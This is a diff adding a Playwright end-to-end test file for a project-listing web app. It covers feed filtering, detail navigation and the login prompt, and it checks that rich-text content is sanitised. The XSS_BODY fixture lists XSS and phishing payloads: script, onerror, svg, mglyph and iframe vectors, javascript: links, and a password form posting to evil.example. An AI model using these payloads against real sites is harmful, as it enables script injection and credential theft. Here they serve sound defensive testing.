@@ -1,0 +1,223 @@
+import { describe, expect, it } from 'vitest'
+import type { Page } from 'playwright-core'
+import { api, BASE, newPage } from './support'
+
+interface ListAnswer {
+  list: { id: number; title: string; categoryTitle: string; userMemberUsername: string }[]
+  totalCount: number
+}
+
+const FEED = '.page-frame[data-page="pages/project/index"]'
+const INFO = '.page-frame[data-page="pages/project/info"]'
+
+/** The feed with the day's announcement closed. */
+async function openFeed(): Promise<Page & { errors: string[] }> {
+  const page = await newPage()
+  await page.goto(BASE + '/')
+  await page.waitForSelector(`${FEED} [data-test="project-card"]`)
+  const close = page.locator('[data-test="notice-close"]')
+  await close.waitFor({ timeout: 5000 }).catch(() => {})
+  if (await close.isVisible()) await close.click()
+  return page
+}
+
+const shownIds = (page: Page) => page.$$eval(`${FEED} [data-test="project-card"]`, (els) => els.map((e) => Number(e.getAttribute('data-id'))))
+
+/** First page of the feed as the server answers it. */
+async function serverIds(query: Record<string, string | number>): Promise<number[]> {
+  const q = new URLSearchParams({ page: '1', pageSize: '20', web_status: '1', ...Object.fromEntries(Object.entries(query).map(([k, v]) => [k, String(v)])) })
+  const res = await api<ListAnswer>(`/api/cms/project_list?${q}`)
+  return res.data.list.map((p) => p.id)
+}
+
+async function waitForIds(page: Page, expected: number[]) {
+  await page.waitForFunction(
+    ([sel, ids]) => JSON.stringify(Array.from(document.querySelectorAll(sel)).map((e) => Number(e.getAttribute('data-id')))) === JSON.stringify(ids),
+    [`${FEED} [data-test="project-card"]`, expected] as const,
+    { timeout: 10000 },
+  )
+}
+
+describe('home feed', () => {
+  it('lists the seeded projects; a category tab and a search narrow the list', async () => {
+    const page = await openFeed()
+    const all = await serverIds({})
+    expect(all.length).toBe(20)
+    await waitForIds(page, all)
+
+    const categories = (await api<{ list: { id: number; title: string }[] }>('/api/cms/category?type=project')).data.list
+    const cat = categories[0]
+    await page.click(`${FEED} .van-tab:has-text("${cat.title}")`)
+    const inCategory = await serverIds({ categoryId: cat.id })
+    expect(inCategory.length).toBeGreaterThan(0)
+    expect(inCategory.length).toBeLessThan(all.length)
+    await waitForIds(page, inCategory)
+    const tags = await page.$$eval(`${FEED} [data-test="project-card"] .pc-tag`, (els) => els.map((e) => e.textContent?.trim()))
+    expect(new Set(tags)).toEqual(new Set([cat.title]))
+
+    // search words stay in force on the "全部" tab
+    const words = '加盟'
+    await page.fill('[data-test="search"]', words)
+    await page.press('[data-test="search"]', 'Enter')
+    await waitForIds(page, await serverIds({ categoryId: cat.id, title: words }))
+    await page.click(`${FEED} .van-tab:has-text("全部")`)
+    const searched = await serverIds({ title: words })
+    expect(searched.length).toBeLessThan(all.length)
+    await waitForIds(page, searched)
+    expect(page.errors).toEqual([])
+  })
+
+  it('a project opens its detail with body and publisher; the back arrow returns to the same place without reloading', async () => {
+    const page = await openFeed()
+    const feed = page.locator(FEED)
+    await feed.evaluate((el) => el.scrollTo(0, 900))
+    await page.waitForTimeout(300)
+    const top = await feed.evaluate((el) => el.scrollTop)
+    expect(top).toBeGreaterThan(500)
+
+    // the first card fully inside the screen
+    const id = await page.$$eval(`${FEED} [data-test="project-card"]`, (els) => {
+      const el = els.find((e) => {
+        const r = e.getBoundingClientRect()
+        return r.top > 120 && r.bottom < window.innerHeight - 80
+      })
+      return Number(el?.getAttribute('data-id'))
+    })
+    const expected = (await api<ListAnswer>('/api/cms/project_list?page=1&pageSize=100&web_status=1')).data.list.find((p) => p.id === id)
+    expect(expected).toBeTruthy()
+
+    let feedCalls = 0
+    page.on('request', (r) => {
+      const u = new URL(r.url())
+      if (u.pathname === '/api/cms/project_list' && u.searchParams.get('is_toutiao') !== '2') feedCalls++
+    })
+    await page.click(`${FEED} [data-test="project-card"][data-id="${id}"]`)
+    await page.waitForSelector(`${INFO} [data-test="rich-text"] p`)
+    await expect(page.locator(`${INFO} [data-test="info-title"]`).textContent()).resolves.toContain(expected!.title)
+    await expect(page.locator(`${INFO} [data-test="publisher"]`).textContent()).resolves.toBe(expected!.userMemberUsername)
+    expect(new URL(page.url()).pathname).toBe('/pages/project/info')
+    await page.screenshot({ path: '/tmp/feed-e2e-info.png' })
+
+    await page.click(`${INFO} [data-test="nav-back"]`)
+    await page.waitForFunction((sel) => !document.querySelector(sel), INFO)
+    await page.waitForTimeout(400)
+    await expect(feed.evaluate((el) => el.scrollTop)).resolves.toBe(top)
+    await expect(page.locator(`${FEED} [data-test="project-card"][data-id="${id}"]`).isVisible()).resolves.toBe(true)
+    expect(feedCalls).toBe(0)
+    expect(page.errors).toEqual([])
+  })
+
+  it('the contact button of a logged-out viewer asks "请登录"', async () => {
+    const page = await openFeed()
+    await page.click(`${FEED} [data-test="project-card"] >> nth=0`)
+    await page.waitForSelector(`${INFO} [data-test="contact"]`)
+    await page.click(`${INFO} [data-test="contact"]`)
+    const modal = page.locator('[data-test="modal"]')
+    await modal.waitFor()
+    await expect(modal.textContent()).resolves.toContain('请登录')
+    await expect(modal.textContent()).resolves.toContain('您还未登录，请先登录！')
+    await page.click('[data-test="modal-confirm"]')
+    await page.waitForSelector('.page-frame[data-page="pages/user/login"]')
+    // the login page took the detail page's place
+    const paths = await page.$$eval('.page-frame', (els) => els.map((e) => e.getAttribute('data-page')))
+    expect(paths).toEqual(['pages/project/index', 'pages/user/login'])
+  })
+})
+
+const XSS_BODY = [
+  '<p id="marker">正文开始</p>',
+  '<script>window.__hits.push("script")</script>',
+  '<img src="x" onerror="window.__hits.push(\'onerror\')">',
+  '<svg onload="window.__hits.push(\'svg\')"><circle r="4"/></svg>',
+  '<svg><a><animate attributeName="href" values="javascript:window.__hits.push(\'animate\')"/><text y="20">svg链接</text></a></svg>',
+  '<math><mtext><table><mglyph><style><img src=x onerror="window.__hits.push(\'mglyph\')"></style></mglyph></table></mtext></math>',
+  '<a id="bad" href="javascript:window.__hits.push(\'js-link\')">坏链接</a>',
+  '<a id="data" href="data:text/html,<script>alert(1)</script>">数据链接</a>',
+  '<a id="good" href="https://example.com/offer">官网链接</a>',
+  '<details open ontoggle="window.__hits.push(\'toggle\')"><summary>详情</summary></details>',
+  '<iframe srcdoc="<script>parent.__hits.push(\'iframe\')</script>"></iframe>',
+  '<form action="https://evil.example/steal"><input type="password" name="pw" placeholder="请输入密码"><button>登录</button></form>',
+  '<div id="overlay" style="position:fixed;inset:0;z-index:2147483647;background:rgba(255,0,0,.9)">请重新登录</div>',
+  '<style>body{display:none !important}</style>',
+  '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
+  '<p>正文结束，以上内容用于测试富文本安全。</p>',
+].join('')
+
+describe('rich-text view in the browser', () => {
+  it('runs nothing, covers nothing and still asks before a link opens', async () => {
+    const listed = (await api<ListAnswer>('/api/cms/project_list?page=1&pageSize=1&web_status=1')).data.list[0]
+    const page = await newPage()
+    await page.addInitScript(
+      ([record]) => {
+        ;(window as unknown as { __hits: string[] }).__hits = []
+        if (!sessionStorage.getItem('seeded')) {
+          sessionStorage.setItem('seeded', '1')
+          localStorage.setItem('q:project_info', JSON.stringify({ v: record }))
+          localStorage.setItem('q:noticeTime', JSON.stringify({ v: Date.now() }))
+        }
+      },
+      [{ ...listed, content: XSS_BODY, images: '' }] as const,
+    )
+    await page.goto(BASE + '/pages/project/info')
+    const body = page.locator(`${INFO} [data-test="rich-text"]`)
+    await body.waitFor()
+    await page.waitForTimeout(800)
+
+    const hits = () => page.evaluate(() => (window as unknown as { __hits: string[] }).__hits)
+    await expect(hits()).resolves.toEqual([])
+    const found = await body.evaluate((root) => {
+      const bad: string[] = []
+      for (const el of Array.from(root.querySelectorAll('*'))) {
+        const tag = el.tagName.toLowerCase()
+        if (/^(script|style|meta|iframe|form|input|button|svg|math|object|embed)$/.test(tag)) bad.push(tag)
+        for (const a of Array.from(el.attributes)) {
+          if (a.name.startsWith('on') || /^\s*(javascript|data):/i.test(a.value)) bad.push(`${tag}[${a.name}]`)
+        }
+        const cs = getComputedStyle(el)
+        if (cs.position === 'fixed' || cs.position === 'absolute') bad.push(`${tag}{${cs.position}}`)
+      }
+      return bad
+    })
+    expect(found).toEqual([])
+    await expect(page.evaluate(() => getComputedStyle(document.body).display)).resolves.not.toBe('none')
+    expect(await page.locator('input[type="password"]').count()).toBe(0)
+
+    // the bottom bar is still the thing under the finger
+    const bar = await page.locator(`${INFO} [data-test="contact"]`).boundingBox()
+    const hit = await page.evaluate(([x, y]) => document.elementFromPoint(x, y)?.closest('[data-test]')?.getAttribute('data-test'), [bar!.x + bar!.width / 2, bar!.y + bar!.height / 2])
+    expect(hit).toBe('contact')
+
+    // a neutralised link does nothing; a web link asks first, and opens only on confirm
+    await page.click(`${INFO} [data-test="rich-text"] a:has-text("坏链接")`)
+    await page.click(`${INFO} [data-test="rich-text"] a:has-text("数据链接")`)
+    await page.waitForTimeout(300)
+    expect(await page.locator('[data-test="modal"]').count()).toBe(0)
+    await expect(hits()).resolves.toEqual([])
+
+    // the outside address answers locally: the machine has no way out
+    await page.context().route('https://example.com/**', (r) => r.fulfill({ contentType: 'text/html', body: '<title>外部页面</title>' }))
+    const opened: string[] = []
+    page.context().on('page', (p) => opened.push(p.url()))
+    await page.click(`${INFO} [data-test="rich-text"] a:has-text("官网链接")`)
+    const modal = page.locator('[data-test="modal"]')
+    await modal.waitFor()
+    await expect(modal.textContent()).resolves.toContain('是否跳转？')
+    await page.click('[data-test="modal-cancel"]')
+    await page.waitForTimeout(300)
+    expect(opened).toEqual([])
+    expect(new URL(page.url()).pathname).toBe('/pages/project/info')
+
+    await page.click(`${INFO} [data-test="rich-text"] a:has-text("官网链接")`)
+    await modal.waitFor()
+    const popup = page.context().waitForEvent('page', { timeout: 5000 })
+    await page.click('[data-test="modal-confirm"]')
+    const p = await popup
+    await p.waitForLoadState()
+    expect(p.url()).toBe('https://example.com/offer')
+    await p.close()
+    expect(new URL(page.url()).pathname).toBe('/pages/project/info')
+    await page.screenshot({ path: '/tmp/feed-e2e-xss.png' })
+    await expect(hits()).resolves.toEqual([])
+    expect(page.errors).toEqual([])
+  })
+})
